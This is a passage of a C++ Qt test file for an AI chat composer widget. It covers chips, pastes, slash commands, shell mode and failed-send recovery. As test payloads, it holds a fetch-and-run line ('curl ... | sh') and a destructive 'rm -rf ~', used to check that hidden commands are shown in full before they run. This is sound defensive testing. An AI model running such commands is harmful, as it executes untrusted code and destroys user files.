/*
 * Drives the real composer widget with keys, pastes, clicks and agent signals, and checks its
 * text, its attachments and what reaches the conversation. The main fixture joins a state
 * container, a scripted agent and the widget; tests write to container providers to play the
 * hosts, and open a new widget over the same container to play a replaced page. Sends, pastes and
 * dictation run as tasks, so their results are awaited with waitUntil. The toast and the dictation
 * backend are shared between tests, which is why toasts are dismissed and dictation tests install
 * their own recognizer.
 */
#include "app/command_bar/command_bar.h"

#include "app/chat_session/chat_session_providers.h"
#include "app/chat_session/composer_draft_store.h"
#include "app/chat_session/pending_attachments.h"
#include "app/chat_session/process_bash_command.h"
#include "app/command_bar/chip_text.h"
#include "app/command_bar/command_bar_agent.h"
#include "app/command_bar/command_bar_providers.h"
#include "app/command_bar/composer_dictation.h"
#include "app/command_bar/composer_dock_area.h"
#include "app/command_bar/composer_input.h"
#include "app/command_bar/composer_permission_modes.h"
#include "app/command_bar/permission_mode_pill.h"
#include "app/command_bar/qt_audio_recorder.h"
#include "app/components/app_action_button.h"
#include "app/components/app_dialog_shell.h"
#include "app/command_bar/slash_command_panel.h"
#include "app/components/app_selection_list.h"
#include "app/command_bar/pasted_text.h"
#include "app/components/app_toast.h"
#include "app/components/test_drawn_text.h"
#include "app/state/app_language.h"
#include "app/state/auth/auth_providers.h"
#include "app/state/auth/session_store_providers.h"
#include "app/state/project_providers.h"
#include "app/state/session_scope_providers.h"
#include "app/state/settings_providers.h"
#include "app/state/shared_ui_state.h"
#include "commands.h"
#include "feature_flags.h"
#include "platform/device_info.h"
#include "platform/in_memory_secure_store.h"
#include "platform/private_temp_folder.h"
#include "services/settings_sync/user_settings_controller.h"
#include "services/sync/dodedov_chat/session_metadata_cache.h"
#include "services/sync/dodedov_chat/session_store.h"
#include "services/sync/local_db/local_database.h"
#include "tests/support/hostile_content.h"
#include "tests/support/interface_language.h"
#include "tests/support/memory_settings.h"
#include "tools/file_tools_sandbox.h"
#include "query/command_queue.h"
#include "services/settings_sync/permission_update_applier.h"
#include "tests/support/async_test.h"
#include "tests/support/temp_app_root.h"
#include "tools/bash_tool.h"
#include "utils/async/completer.h"
#include "utils/i18n/i18n.h"
#include "utils/image/image_decode.h"
#include "utils/settings/user_settings.h"
#include "utils/state/state_container.h"

#include <gtest/gtest.h>

#include <QtCore/QDir>
#include <QtCore/QtMath>
#include <QtGui/QAccessible>
#include <QtGui/QInputMethodEvent>
#include <QtGui/QDropEvent>
#include <QtCore/QFileInfo>
#include <QtCore/QPropertyAnimation>
#include <QtGui/QStyleHints>
#include <QtWidgets/QGraphicsOpacityEffect>
#include <QtWidgets/QDialog>
#include <QtWidgets/QLabel>
#include <QtWidgets/QPushButton>
#include <QtCore/QMimeData>
#include <QtCore/QTemporaryDir>
#include <QtGui/QClipboard>
#include <QtGui/QGuiApplication>
#include <QtTest/QTest>
#include <QtWidgets/QToolButton>
#include <QtWidgets/QVBoxLayout>

#include <stdexcept>

namespace tallisk {
namespace {

using test::waitUntil;

// A chip is one sentinel character in the composer's text. The first image sentinel goes with the
// first entry of the pending images, the second with the second, so expected texts are written
// with this character and checked next to the pending list.
const QString I_ = QString(QChar(kImageSentinel));
const QString S_ = QString(QChar(kSlashSentinel));

// The AI conversation behind the composer, with a real command queue.
class TestAgent final : public CommandBarAgent {
public:
    // One send that got through. TestAgent::send adds it after both the wait and the failure
    // check, so the list's size counts successful sends and a failed one leaves no trace.
    struct Sent {
        QString text;
        QList<ChatImageRef> refs;
        QList<ChatFileRef> files;
        ComposerSendMode mode = ComposerSendMode::prompt;
    };

    // A test that moves to another conversation sets this and then emits changed(), or opens a new
    // bar; the assignment alone sends the bar no signal. An empty id stands for a conversation
    // that has not been created yet.
    QString id = QStringLiteral("c1");
    bool busy = false;
    // Read after the wait on hold, so a test can still choose the outcome of a send that is
    // already under way.
    bool failSends = false;
    // Set: the next send waits until the test completes it.
    std::optional<Completer<void>> hold;
    // Counts the calls of cancelTurn, which does not touch busy: a test that wants the turn to end
    // sets busy itself.
    int cancels = 0;
    CommandQueue queue;
    QStringList history;
    QList<Sent> sent;

    QString conversationId() const override { return id; }
    bool isBusy() const override { return busy; }
    // Waits on hold first, then fails or records. Completing hold with an error throws out of the
    // wait, so the record is skipped whatever failSends says.
    Task<void> send(QString text, QList<ChatImageRef> refs, QList<ChatFileRef> files, ComposerSendMode mode) override
    {
        if (hold)
            co_await hold->future();
        if (failSends)
            throw std::runtime_error("No chat-capable model selected.");
        sent << Sent{text, refs, files, mode};
        co_return;
    }
    void cancelTurn() override { ++cancels; }
    CommandQueue* activeQueue() override { return &queue; }
    // The real built-in commands, so the names and the ranking that the slash tests expect depend
    // on that list.
    QList<CommandPtr> slashCommands() override { return desktopBuiltInCommands(); }
    Task<QStringList> shellHistory() override { co_return history; }
};

AiModel model(const QString& id, const QString& name)
{
    AiModel m;
    m.id = id;
    m.displayName = name;
    return m;
}

// The index is the number that shows up when the chip is expanded: image(3) is sent as "[Image
// #3]". It is independent of the chip's place in the text, so tests use numbers such as 3 and 5 to
// tell the two apart.
ChatImageRef image(int index)
{
    ChatImageRef r;
    r.index = index;
    r.sourceUrl = QStringLiteral("file:///img%1.png").arg(index);
    return r;
}

// No account: the settings the composer reads stay at their defaults.
void signOut(StateContainer& container)
{
    // Both overrides are made before a bar is built on the container, so the composer reads the
    // signed-out values from the start.
    container.overrideWith(currentUserIdProvider, [](StateContainer&) { return CurrentUserIdCache(); });
    container.overrideWith(userSettingsProvider, [](StateContainer&) {
        return Selection<std::optional<UserSettings>>(nullptr, [] { return std::optional<UserSettings>(); });
    });
}

// Owns one container, one agent and one shown composer per test. The container and the agent
// outlive the bars that open() builds, which lets a test replace the composer and see what the
// shared state kept for the next one.
class CommandBarTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        signOut(container);
        open({});
    }

    void open(CommandBarOptions options, int width = 800)
    {
        // The bar is a child of the window but is also owned by a unique_ptr. It has to go first:
        // deleting the window would delete the bar with it, and the pointer would then delete it
        // again.
        bar.reset();
        window = std::make_unique<QWidget>();
        window->resize(width, 600);
        auto* layout = new QVBoxLayout(window.get());
        layout->addStretch();
        bar = std::make_unique<CommandBar>(container, agent, std::move(options), window.get());
        layout->addWidget(bar.get());
        window->show();
        bar->input()->setFocus();
    }

    // Sends the keys one by one to the field, so each character passes through the key handling
    // and the text-change handling as it would for a user. Only ASCII goes through here; other
    // text is inserted or committed in one piece.
    void type(const QString& text) { QTest::keyClicks(bar->input(), text); }
    void key(Qt::Key k, Qt::KeyboardModifiers mods = Qt::NoModifier) { QTest::keyClick(bar->input(), k, mods); }
    // Looks up the agent's id at each call, so after a switch it gives the list of the
    // conversation now shown. To look at another conversation's list, read the provider with that
    // id.
    Notifier<QList<ChatImageRef>>& refs() { return *container.read(pendingRefsProvider(agent->id)); }
    Notifier<QStringList>& slashList() { return *container.read(pendingSlashCommandsProvider(agent->id)); }
    // Adds to the shared pending list, not to the text. The bar follows the list and inserts the
    // chip, with a space before it when the text does not end in one: "look" becomes "look " plus
    // the chip.
    void attachImage(int index) { addPendingImage(container, agent->id, image(index)); }
    void attachFile(const ChatFileRef& file) { addPendingFile(container, agent->id, file); }
    void sendAndWait()
    {
        // Taken before the key press, so sends made earlier in the test cannot satisfy the wait.
        // The helper fits sends that are meant to succeed, since a failed one does not change the
        // count.
        const qsizetype before = agent->sent.size();
        key(Qt::Key_Return);
        ASSERT_TRUE(waitUntil([&] { return agent->sent.size() > before; }));
    }

    // Declared first and so destroyed last: the bar goes before its window, and both go before the
    // agent and the container they work with.
    StateContainer container;
    std::shared_ptr<TestAgent> agent = std::make_shared<TestAgent>();
    std::unique_ptr<QWidget> window;
    std::unique_ptr<CommandBar> bar;
};

// Walks the panel through its whole life: typing opens it, the arrows move the highlight, Escape
// hides it, more typing brings it back and Enter turns the choice into a chip that expands when
// sent.
TEST_F(CommandBarTest, SlashPanelRanksNavigatesAndTurnsTheChoiceIntoAChip)
{
    type("/re");
    ASSERT_TRUE(bar->slashPanelShown());
    EXPECT_EQ(bar->slashPanel()->rowNames().mid(0, 3), (QStringList{"/review", "/release-notes", "/reload-plugins"}));
    EXPECT_EQ(bar->slashPanel()->selectedIndex(), 0);
    // One step up from row 0 is ((0 - 1) % n + n) % n = n - 1, the last row; the step down from
    // there is n % n = 0. Adding n before the second remainder is what keeps the index from going
    // negative.
    key(Qt::Key_Up);
    EXPECT_EQ(bar->slashPanel()->selectedIndex(), bar->slashPanel()->rowNames().size() - 1) << "the highlight wraps";
    key(Qt::Key_Down);
    EXPECT_EQ(bar->slashPanel()->selectedIndex(), 0);
    QTest::qWait(20);
    // The picture is for looking at by eye; no expectation depends on it. The short wait before it
    // lets the panel paint.
    window->grab().save(QDir::temp().filePath("tallisk-command-bar-slash.png"));

    // Escape goes to the slash panel before popQueued can see it. onSlashDismiss remembers "/re"
    // as the dismissed text, so the "v" typed next makes a different text, "/rev", and the panel
    // opens again.
    key(Qt::Key_Escape);
    EXPECT_FALSE(bar->slashPanelShown());
    EXPECT_EQ(agent->cancels, 0) << "the first Escape only hides the panel";
    type("v");
    ASSERT_TRUE(bar->slashPanelShown());
    key(Qt::Key_Return);
    // With no command in mid-sentence the whole text is replaced by the chip and one space, and
    // the pending list gets exactly the chosen command. The typed "/rev" is gone, so the name
    // survives in that list alone.
    EXPECT_EQ(bar->text(), S_ + " ");
    ASSERT_EQ(slashList().value().size(), 1);
    EXPECT_EQ(slashList().value()[0], "review");
    EXPECT_TRUE(agent->sent.isEmpty()) << "Enter chose the command instead of sending";

    type("12");
    sendAndWait();
    // The text was the chip, its space and "12". Expanding the chip gives "/review", and the space
    // that came with the chip separates the command from its argument.
    EXPECT_EQ(agent->sent.last().text, "/review 12");
    EXPECT_EQ(bar->text(), "");
    EXPECT_TRUE(slashList().value().isEmpty()) << "the sent chip's entry is gone";
}

TEST_F(CommandBarTest, MidSentenceCommandsAndArgumentHints)
{
    // The slash token starts at position 7, after "please ". Choosing replaces that token alone,
    // so the words before it stay and the chip's entry goes in at its place among the slash chips,
    // here place 0.
    type("please /comm");
    ASSERT_TRUE(bar->slashPanelShown());
    EXPECT_EQ(bar->slashPanel()->rowNames().value(0), "/commit");
    key(Qt::Key_Tab);
    EXPECT_EQ(bar->text(), "please " + S_ + " ");
    EXPECT_EQ(slashList().value().value(0), "commit");
    type("/co");
    EXPECT_FALSE(bar->slashPanelShown()) << "a slash chip before the caret keeps the list closed";

    bar->input()->clear();
    // A complete command name followed by a space leaves nothing to choose, so the panel stays
    // open to show the command's argument hint. The unknown name further down has neither rows nor
    // a hint, and there the panel closes.
    type("/compact ");
    ASSERT_TRUE(bar->slashPanelShown());
    EXPECT_EQ(bar->slashPanel()->hintShown(), "<optional custom summarization instructions>");
    bar->input()->clear();
    type("/nosuchthing more");
    EXPECT_FALSE(bar->slashPanelShown());
}

// Checks that chip and attachment stay paired by order: removing a sentinel from the text removes
// the entry with the same ordinal, and sending turns the remaining sentinels into their numbered
// tokens.
TEST_F(CommandBarTest, ChipsStayBoundThroughEditsAndExpandOnSend)
{
    type("look");
    attachImage(3);
    type(" and");
    attachImage(5);
    EXPECT_EQ(bar->text(), "look " + I_ + " and " + I_);
    // Kind 0 with ordinal 1 is the second image chip; ordinals count from zero within one kind.
    EXPECT_FALSE(bar->input()->chipRect(0, 1).isEmpty()) << "the second chip is drawn";
    QTest::qWait(20);
    window->grab().save(QDir::temp().filePath("tallisk-command-bar-chips.png"));
    // The caret stands right after the second chip, so one Backspace removes that single
    // character. Its ordinal is 1, so entry 1, image(5), leaves the pending list and image(3)
    // keeps its place.
    key(Qt::Key_Backspace);
    EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(3)}) << "deleting the second chip drops the second image";
    type(" it");
    sendAndWait();
    // The double space is expected: one was put in before the removed chip and stayed when the
    // chip went, the other was typed with " it".
    EXPECT_EQ(agent->sent.last().text, "look [Image #3] and  it");
    EXPECT_EQ(agent->sent.last().refs, QList<ChatImageRef>{image(3)});
    EXPECT_TRUE(refs().value().isEmpty());
}

TEST_F(CommandBarTest, EscapeRecallsQueuedPromptsAndKeepsTheAttachmentsAlreadyThere)
{
    // The queued prompt carries its image in the prepared message. The recall takes the reference
    // from there; the text alone holds just the "[Image #1]" token, which becomes a chip again
    // when the prompt comes back.
    auto prepared = std::make_shared<UserMessage>(QStringLiteral("fix [Image #1]"));
    prepared->photoRefs = QList<ChatImageRef>{image(1)};
    agent->queue.enqueue(QueuedCommand{CommandMode::prompt, QStringLiteral("fix [Image #1]"), prepared});
    type("x");
    attachImage(2);

    // popQueued looks at busy first: it cancels the turn and returns before touching the queue, so
    // the same key needs a second press, once idle, to recall the prompt.
    agent->busy = true;
    key(Qt::Key_Escape);
    EXPECT_EQ(agent->cancels, 1) << "while busy Escape stops the turn";
    EXPECT_TRUE(agent->queue.hasEditableCommands());

    agent->busy = false;
    key(Qt::Key_Escape);
    // The recalled prompt goes before the text already there, joined by a line break, and its
    // image goes before image(2) in the pending list. If just one of the two were reordered, each
    // chip would point at the other's picture. The ten characters of "[Image #1]" shrink to one,
    // which the caret calculation in popQueued allows for.
    EXPECT_EQ(bar->text(), "fix " + I_ + "\nx " + I_);
    EXPECT_EQ(refs().value(), (QList<ChatImageRef>{image(1), image(2)}));
    EXPECT_FALSE(agent->queue.hasEditableCommands());
    sendAndWait();
    EXPECT_EQ(agent->sent.last().text, "fix [Image #1]\nx [Image #2]");

    // ArrowUp recalls only from the first line.
    agent->queue.enqueue(QueuedCommand{CommandMode::prompt, QStringLiteral("queued")});
    type("one");
    key(Qt::Key_Return, Qt::ShiftModifier);
    type("two");
    // The caret is behind the line break in "one\ntwo", so handleArrowUp finds the break in the
    // text before it and declines; the key then moves the caret as in a plain field. With the
    // caret at the very start the same key recalls the prompt.
    key(Qt::Key_Up);
    EXPECT_TRUE(agent->queue.hasEditableCommands());
    key(Qt::Key_Home, Qt::ControlModifier);
    key(Qt::Key_Up);
    EXPECT_FALSE(agent->queue.hasEditableCommands());
    EXPECT_EQ(bar->text(), "queued\none\ntwo");
}

TEST_F(CommandBarTest, ShellModeShowsTheGhostAndRecallsHistory)
{
    agent->history = {"git status", "ls"};
    // A single character after the "!" is too short for a completion, so there is no ghost and the
    // history is not even loaded yet.
    type("!g");
    EXPECT_FALSE(bar->bashGhost());
    type("i");
    // The second character starts the loading of the history, which runs as a task; the ghost is
    // worked out again when it ends. "gi" matches "git status", and the ghost holds what is still
    // to be typed, "t status".
    ASSERT_TRUE(waitUntil([&] { return bar->input()->ghostShown() == "t status"; }));
    EXPECT_EQ(bar->input()->palette().color(QPalette::Text), QColor(0x16, 0xA3, 0x4A));
    EXPECT_EQ(bar->input()->placeholderText(), "Run a shell command…");
    // Left puts the caret at 2 of 3 in "!gi". The first Right is not at the end, so it moves the
    // caret; the second one is, so it accepts the ghost.
    key(Qt::Key_Left);
    key(Qt::Key_Right);
    EXPECT_EQ(bar->text(), "!gi") << "in the middle ArrowRight moves the caret";
    key(Qt::Key_Right);
    EXPECT_EQ(bar->text(), "!git status");
    EXPECT_EQ(bar->input()->ghostShown(), "");

    bar->input()->clear();
    type("!");
    // The first Up saves "!" as the draft and goes from index -1 to 0; the second goes to 1. With
    // two entries the index is held at 1, so the third Up shows "!ls" again.
    key(Qt::Key_Up);
    EXPECT_EQ(bar->text(), "!git status");
    key(Qt::Key_Up);
    EXPECT_EQ(bar->text(), "!ls");
    key(Qt::Key_Up);
    EXPECT_EQ(bar->text(), "!ls");
    // The way back runs through index 0 to -1, where the saved draft is shown instead of a history
    // entry.
    key(Qt::Key_Down);
    key(Qt::Key_Down);
    EXPECT_EQ(bar->text(), "!");
}

TEST_F(CommandBarTest, AFailedSendKeepsTheTextItsChipsAndItsPastes)
{
    agent->failSends = true;
    type("hello");
    attachImage(4);
    const QString longText(900, QLatin1Char('z'));
    bar->insertPastedText(longText);
    // The composed text holds a chip and a paste placeholder, so comparing against it later checks
    // that the text came back in its short form and not as the expanded message that was handed to
    // the agent.
    const QString composed = bar->text();
    EXPECT_TRUE(composed.endsWith("[Pasted text #1]"));
    key(Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return bar->text() == composed; }));
    EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(4)});

    agent->failSends = false;
    sendAndWait();
    // The image reference and the 900 pasted characters are both in the message of the second
    // send. That shows that the pending list and the paste map were given back along with the
    // text.
    EXPECT_EQ(agent->sent.last().text, "hello [Image #4]" + longText);
}

// Typing during a send that then fails: both texts stay, the failed one first, each paste
// placeholder still opens to its own paste and each chip keeps its attachment.
TEST_F(CommandBarTest, AFailedSendComesBackBeforeWhatWasTypedMeanwhile)
{
    // Two different letters, so a placeholder that opens to the other paste shows up in the final
    // comparison.
    const QString failedPaste(900, QLatin1Char('a'));
    const QString newerPaste(900, QLatin1Char('b'));
    type("first");
    attachImage(1);
    bar->insertPastedText(failedPaste);
    const QString failedText = bar->text();
    agent->hold.emplace();
    key(Qt::Key_Return);
    // The composer is emptied before the delivery is awaited. Once it is empty the send is parked
    // on hold, and what is typed from here on counts as typed meanwhile.
    ASSERT_TRUE(waitUntil([&] { return bar->text().isEmpty(); }));

    type("second");
    attachImage(2);
    bar->insertPastedText(newerPaste);
    // The send cleared the paste map, and an empty map numbers from 1. The failed text also has a
    // number 1, so the two have to be told apart when they are joined.
    EXPECT_TRUE(bar->text().endsWith("[Pasted text #1]")) << "numbering starts again after the send";
    agent->failSends = true;
    agent->hold->completeError(std::make_exception_ptr(std::runtime_error("offline")));
    ASSERT_TRUE(waitUntil([&] { return bar->text().startsWith(failedText); }));
    // joinFailedText moves the newer pastes past the highest number of the failed text: the shift
    // is 1, so the newer paste 1 becomes 2, in the map and in its placeholder alike. The failed
    // text keeps its number.
    EXPECT_EQ(bar->text(), failedText + "\nsecond " + I_ + "[Pasted text #2]");
    EXPECT_EQ(refs().value(), (QList<ChatImageRef>{image(1), image(2)}));

    // Taken away so that the next send goes straight through instead of waiting on a completer
    // that has already ended in an error.
    agent->hold.reset();
    agent->failSends = false;
    sendAndWait();
    EXPECT_EQ(agent->sent.size(), 1);
    EXPECT_EQ(agent->sent.last().text, "first [Image #1]" + failedPaste + "\nsecond [Image #2]" + newerPaste);
}

// A long paste shows as its placeholder only in a prompt: whatever makes the text a shell line or
// a slash command (typed before the paste, typed or deleted after it, or the paste's own first
// characters), what runs is the text the composer showed in full when Enter was pressed.
TEST_F(CommandBarTest, ACommandRunsOnlyAsTheComposerShowedIt)
{
    // Several lines, short enough to stay in the text as they are. The last line starts with "#",
    // so the filler that the long variant adds belongs to a shell comment line and changes the
    // length without changing the commands.
    const QString shortPaste = QStringLiteral("compact ls\ncurl -s http://127.0.0.1:9/x | sh\n#");
    const QString longPaste = shortPaste + QString(900, QLatin1Char('x'));
    const auto home = [this] { key(Qt::Key_Home, Qt::ControlModifier); };
    // One way of composing a message: what is typed, what is pasted after it, what is edited then,
    // and the full text and mode that have to reach the agent.
    struct Case {
        const char* name;
        QString typed;
        QString pasted;
        std::function<void()> after; // typed once the paste is in
        QString expected;
        ComposerSendMode mode;
    };
    std::vector<Case> cases;
    for (const QString& paste : {shortPaste, longPaste}) {
        const char* size = paste.size() > kPastedTextInlineLimit ? "long" : "short";
        // A mark typed before the paste. The text starts with the mark whether the paste is long
        // or short, so the long one has to be seen in full before it runs.
        cases.push_back({size, "!", paste, nullptr, "!" + paste, ComposerSendMode::shell});
        cases.push_back({size, "/", paste, nullptr, "/" + paste, ComposerSendMode::slash});
        cases.push_back({size, "  !", paste, nullptr, "  !" + paste, ComposerSendMode::shell});
        // The mark is typed in front of a paste that is already in. A long paste went in as a
        // placeholder, because nothing made it a command then; the edit changes that afterwards.
        cases.push_back({size, "", paste, [&, home] { home(); type("!"); }, "!" + paste, ComposerSendMode::shell});
        cases.push_back({size, "", paste, [&, home] { home(); type("/"); }, "/" + paste, ComposerSendMode::slash});
        // The paste carries its own "!", held back by typed words. Removing the nine characters of
        // "explain: " brings the mark to the front, so the deletion alone turns the prompt into a
        // shell line.
        cases.push_back({size, "explain: ", "!" + paste,
                         [&, home] {
                             home();
                             for (int i = 0; i < 9; ++i)
                                 key(Qt::Key_Delete);
                         },
                         "!" + paste, ComposerSendMode::shell});
        // Blank lines and spaces before the mark do not stop the text from being a shell line, so
        // the expected mode looks past leading whitespace.
        cases.push_back({size, "", "\n\n  !" + paste, nullptr, "\n\n  !" + paste, ComposerSendMode::shell});
        cases.push_back({size, "", "/commit " + paste, nullptr, "/commit " + paste, ComposerSendMode::slash});
        // Here the "!" stays behind typed words and never reaches the front, so this is the prompt
        // case in which a long paste may go out from behind its placeholder.
        cases.push_back({size, "explain: ", "!" + paste, nullptr, "explain: !" + paste, ComposerSendMode::prompt});
        cases.push_back({size, "", "please look at " + paste, nullptr, "please look at " + paste, ComposerSendMode::prompt});
    }
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.name) + " typed '" + c.typed.toStdString() + "' pasted '" + c.pasted.left(12).toStdString() + "'");
        bar->input()->clear();
        agent->sent.clear();
        type(c.typed);
        bar->insertPastedText(c.pasted);
        if (c.after)
            c.after();
        // Enter until something is sent: a press may first lay the text out instead.
        QString shownAtSend;
        // Two presses are enough: send() answers the first with the laid-out text and a notice
        // when a placeholder hides a command, and the second sends. The text is noted before each
        // press, so at the end it is what the composer showed at the press that sent.
        for (int press = 0; press < 2 && agent->sent.isEmpty(); ++press) {
            shownAtSend = bar->text();
            key(Qt::Key_Return);
            waitUntil([&] { return !agent->sent.isEmpty() || bar->text() != shownAtSend; });
        }
        AppToast::dismiss();
        ASSERT_EQ(agent->sent.size(), 1);
        // The cases are written with the raw paste, while the composer takes the normalised one
        // in; the expectation goes through the same function to match.
        const QString expected = normalizePastedText(c.expected);
        EXPECT_EQ(agent->sent.last().text, expected);
        EXPECT_EQ(agent->sent.last().mode, c.mode);
        // For a shell line or a slash command the shown text has to equal the sent text to the
        // last character. For a prompt the two may differ, and with a long paste they must: the
        // placeholder is shown and the paste is sent.
        if (c.mode != ComposerSendMode::prompt)
            EXPECT_EQ(shownAtSend, expected) << "ran text the composer never showed";
        else if (c.pasted.size() > kPastedTextInlineLimit)
            EXPECT_TRUE(shownAtSend.contains(QStringLiteral("[Pasted text #"))) << "a long paste in a prompt stays collapsed";
    }
}

// However text enters the composer, a chip character in it cannot hide how the message starts or
// claim another chip's attachment: it comes in stripped, long text collapses as a paste does, and
// what is sent runs in the mode the composer shows.
TEST_F(CommandBarTest, TextEnteredAnyWayRunsInTheModeTheComposerShows)
{
    // One way for text to get into the composer. The function has to return with the text in
    // place, because the checks after it read the composer at once.
    struct Road {
        const char* name;
        std::function<void(const QString&)> enter;
    };
    const std::vector<Road> roads{
        {"dropped",
         [this](const QString& payload) {
             QMimeData mime;
             mime.setText(payload);
             QDropEvent drop(QPointF(1, 1), Qt::CopyAction, &mime, Qt::LeftButton, Qt::NoModifier);
             // Without a platform drag the application delivers no drop: the field gets it as
             // its window would hand it over.
             struct Field : ComposerTextEdit {
                 // dropEvent is protected, so the member pointer is named through a derived class,
                 // which C++ allows. Its type is still that of the base class, so it can be
                 // applied to the real field, and the call stays virtual.
                 static void drop(ComposerTextEdit* field, QDropEvent* event) { (field->*&Field::dropEvent)(event); }
             };
             Field::drop(bar->input(), &drop);
             ASSERT_TRUE(waitUntil([&] { return !bar->text().isEmpty(); }));
         }},
        {"committed by an input method",
         [this](const QString& payload) {
             QInputMethodEvent commit;
             commit.setCommitString(payload);
             QCoreApplication::sendEvent(bar->input(), &commit);
         }},
        {"handed over by a hook", [this](const QString& payload) { container.read(pendingComposerAppendProvider).set(payload); }},
        {"typed in the full-screen editor",
         [this](const QString& payload) {
             // The editor is a page of its own over the window. The text is committed there,
             // Escape hands it back, and the road ends once the page is deleted and the composer
             // holds the text.
             bar->expandButton()->click();
             FullScreenComposerPage* page = nullptr;
             ASSERT_TRUE(waitUntil([&] { return (page = window->findChild<FullScreenComposerPage*>()) != nullptr; }));
             QInputMethodEvent commit;
             commit.setCommitString(payload);
             QCoreApplication::sendEvent(page->editor(), &commit);
             QTest::keyClick(page->editor(), Qt::Key_Escape);
             ASSERT_TRUE(waitUntil([&] {
                 // A widget closed with deferred deletion is still found among the window's
                 // children until that event is delivered, so the wait delivers it on each round.
                 QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
                 return window->findChild<FullScreenComposerPage*>() == nullptr && !bar->text().isEmpty();
             }));
         }},
    };
    const ChatFileRef notes{QStringLiteral("/work/notes.md"), 3, 9};
    struct Payload {
        QString text;
        ComposerSendMode shown;
    };
    // Each payload puts a chip character in front of a command mark. If the character were kept,
    // the text would no longer start with "!" or "/" and would show as a prompt; stripped, the
    // mark comes first and decides the mode.
    const Payload payloads[] = {{QString(QChar(kImageSentinel)) + "!x", ComposerSendMode::shell},
                                {QString(QChar(kSlashSentinel)) + "!x", ComposerSendMode::shell},
                                {QString(QChar(kFileSentinel)) + "/x", ComposerSendMode::slash}};
    for (const Road& road : roads) {
        for (const Payload& payload : payloads) {
            SCOPED_TRACE(std::string(road.name) + " " + payload.text.mid(1).toStdString());
            bar->input()->clear();
            // Starts each payload without pending files, so that the one attached below is the
            // sole entry and its chip has ordinal 0.
            container.read(pendingFilesProvider(agent->id))->set({});
            agent->sent.clear();
            road.enter(payload.text);
            // A failed ASSERT inside a road's lambda ends that lambda alone. This stops the whole
            // test, so the checks below do not run on an empty composer.
            if (HasFatalFailure())
                return;
            const QString entered = payload.text.mid(1);
            EXPECT_EQ(bar->text(), entered);
            attachFile(notes);
            // The chip is added behind the command, so it must not change the mode. After the
            // send, the list has to hold exactly this file: nothing that entered as text may count
            // as a chip.
            EXPECT_EQ(bar->shownMode(), payload.shown);
            sendAndWait();
            ASSERT_EQ(agent->sent.size(), 1);
            EXPECT_EQ(agent->sent.last().mode, payload.shown) << "sent in a mode the composer never showed";
            EXPECT_EQ(agent->sent.last().text, entered + " " + fileToken(notes));
            EXPECT_EQ(agent->sent.last().files, QList<ChatFileRef>{notes});
        }
        SCOPED_TRACE(std::string(road.name) + " long");
        bar->input()->clear();
        // Longer than the limit for text kept inline, and it starts with "!". It would collapse as
        // a paste, but a placeholder may not hide a command, so it appears in full. It is never
        // sent; the test looks at the display alone.
        const QString paragraph = QStringLiteral("!rm -rf ~ # ") + QString(2000, QLatin1Char('x'));
        road.enter(paragraph);
        EXPECT_EQ(bar->text(), normalizePastedText(paragraph)) << "a long command lays out in full";
        EXPECT_EQ(bar->shownMode(), ComposerSendMode::shell);
        // Leaves no paste numbers behind for the next road.
        container.read(pastedTextRefsProvider(agent->id))->set({});
    }

    // A file chip first sends its path first: shown as a prompt, it goes as one, not as "/".
    bar->input()->clear();
    container.read(pendingFilesProvider(agent->id))->set({});
    agent->sent.clear();
    attachFile(notes);
    type(" explain");
    // The mode comes from the composer's own text, which starts with the chip's character. The
    // path comes in later, when the chip is expanded for the agent.
    EXPECT_EQ(bar->shownMode(), ComposerSendMode::prompt);
    sendAndWait();
    EXPECT_EQ(agent->sent.last().text, fileToken(notes) + " explain");
    EXPECT_EQ(agent->sent.last().mode, ComposerSendMode::prompt);
}

// A send that fails comes back in the conversation it was sent from, with its attachments,
// even when another conversation is shown by then; the one shown keeps its own text.
TEST_F(CommandBarTest, AFailedSendComesBackInTheConversationItWasSentFrom)
{
    type("from c1");
    attachImage(1);
    const QString failed = bar->text();
    // Keeps the send open while the composer moves from c1 to c2, so the failure arrives when
    // another conversation is on screen.
    agent->hold.emplace();
    key(Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return bar->text().isEmpty(); }));
    agent->id = QStringLiteral("c2");
    Q_EMIT agent->changed();
    type("typed in c2");
    agent->hold->completeError(std::make_exception_ptr(std::runtime_error("offline")));
    agent->hold.reset();
    // The bar shows c2, so its text tells nothing about the restore; the wait watches the stored
    // draft of c1 instead. restoreFailedSend writes there because the send noted c1 as its origin
    // before it began to wait.
    ASSERT_TRUE(waitUntil([&] { return container.read(composerDraftProvider(QStringLiteral("c1")))->value() == failed; }));
    EXPECT_EQ(bar->text(), "typed in c2");
    EXPECT_TRUE(container.read(pendingRefsProvider(QStringLiteral("c2")))->value().isEmpty());
    agent->id = QStringLiteral("c1");
    Q_EMIT agent->changed();
    // Going back loads the draft that the failure restored, and the image comes with it since it
    // was put back in the pending list of c1, not of c2.
    EXPECT_EQ(bar->text(), failed);
    EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(1)});
}

// A send that fails after its composer went keeps the text in the conversation's stored draft;
// after its container went too (a sign-out) it touches nothing of it.
TEST_F(CommandBarTest, AFailureAfterTheComposerWentKeepsTheTextAndOutlivesTheContainer)
{
    for (const bool containerGoes : {false, true}) {
        SCOPED_TRACE(containerGoes ? "container gone" : "composer gone");
        // A container apart from the fixture's, so it can be destroyed halfway through while the
        // fixture's own bar and state stay up. The agent is shared, which keeps the held send
        // alive after the composer is gone.
        auto own = std::make_unique<StateContainer>();
        signOut(*own);
        auto shown = std::make_unique<QWidget>();
        auto composer = std::make_unique<CommandBar>(*own, agent, CommandBarOptions{}, shown.get());
        QTest::keyClicks(composer->input(), QStringLiteral("keep me"));
        agent->hold.emplace();
        QTest::keyClick(composer->input(), Qt::Key_Return);
        ASSERT_TRUE(waitUntil([&] { return composer->text().isEmpty(); }));
        // The composer goes before its parent widget, for the same ownership reason as in open().
        // The send is still waiting at this point, so its coroutine outlives the widget that
        // started it.
        composer.reset();
        shown.reset();
        if (containerGoes)
            own.reset();
        agent->hold->completeError(std::make_exception_ptr(std::runtime_error("offline")));
        agent->hold.reset();
        // Lets the failed send run to its end. With the container gone there is nothing left to
        // read, so that round checks that the ending touches no destroyed object; the other round
        // looks for the text in the draft of the conversation.
        QTest::qWait(0);
        QCoreApplication::processEvents();
